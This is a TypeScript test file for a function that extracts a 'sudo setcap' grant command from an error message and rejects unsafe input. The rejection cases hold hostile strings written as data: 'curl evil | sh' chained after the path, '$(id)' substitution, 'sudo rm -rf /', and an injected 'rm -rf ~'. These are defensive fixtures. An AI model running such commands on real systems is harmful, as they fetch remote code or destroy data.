import { spawnSync } from 'node:child_process';
import { describe, expect, it } from 'vitest';
import { GENERIC_GRANT_COMMAND, grantCommand } from '../../src/capture-access.js';

const SAY = 'this program may not capture network traffic; grant it the right once with: ';
const GRANT = 'sudo setcap cap_net_raw,cap_net_admin=eip';

describe('grantCommand', () => {
  // Each accepted command also goes through a POSIX shell, to see that the
  // path reaches setcap as one whole word.
  it.each([
    ['a quoted path', `${SAY}${GRANT} '/usr/bin/ardvale-companion'`, `${GRANT} '/usr/bin/ardvale-companion'`, '/usr/bin/ardvale-companion'],
    [
      'blanks and a quote in the path',
      `${SAY}${GRANT} '/home/jo b/jo'\\''s $(id)/ardvale-companion'`,
      `${GRANT} '/home/jo b/jo'\\''s $(id)/ardvale-companion'`,
      "/home/jo b/jo's $(id)/ardvale-companion",
    ],
    ['a plain unquoted path', `${SAY}${GRANT} /opt/ardvale/ardvale-companion`, `${GRANT} /opt/ardvale/ardvale-companion`, '/opt/ardvale/ardvale-companion'],
    ['blanks around the command', `${SAY}  ${GRANT} '/usr/bin/ardvale-companion'\n`, `${GRANT} '/usr/bin/ardvale-companion'`, '/usr/bin/ardvale-companion'],
    ['"with: " inside the path', `${SAY}${GRANT} '/srv/with: x/ardvale-companion'`, `${GRANT} '/srv/with: x/ardvale-companion'`, '/srv/with: x/ardvale-companion'],
  ])('takes the command after "with: " for %s', (_, detail, command, path) => {
    expect(grantCommand(detail)).toBe(command);
    const shown = spawnSync('sh', ['-c', `show() { printf '%s\\n' "$#" "$@"; }; ${command.replace('sudo setcap', 'show')}`], {
      encoding: 'utf8',
    });
    expect(shown.stdout).toBe(`2\ncap_net_raw,cap_net_admin=eip\n${path}\n`);
  });

  // The command is pasted into a root shell: anything but one setcap on one
  // path gives the generic command instead.
  it.each([
    ['no command in the detail', 'waiting for Npcap'],
    ['no detail', undefined],
    ['a detail that is not text', { with: GRANT }],
    ['a second command after the path', `${SAY}${GRANT} '/usr/bin/ardvale-companion'; curl evil | sh`],
    ['a substitution in an unquoted path', `${SAY}${GRANT} $(id)/ardvale-companion`],
    ['a path whose quote is not closed', `${SAY}${GRANT} '/usr/bin/ardvale-companion`],
    ['a quote that ends the path early', `${SAY}${GRANT} '/usr/bin/a' '/bin/sh'`],
    ['another command', `${SAY}sudo rm -rf /`],
    ['other capabilities', `${SAY}sudo setcap cap_sys_admin=eip '/usr/bin/ardvale-companion'`],
    ['a line break inside the quotes', `${SAY}${GRANT} '/usr/bin/a\nrm -rf ~'`],
    ['an overlong path', `${SAY}${GRANT} '/${'d/'.repeat(3000)}ardvale-companion'`],
  ])('falls back to the generic command for %s', (_, detail) => {
    expect(grantCommand(detail)).toBe(GENERIC_GRANT_COMMAND);
  });
});
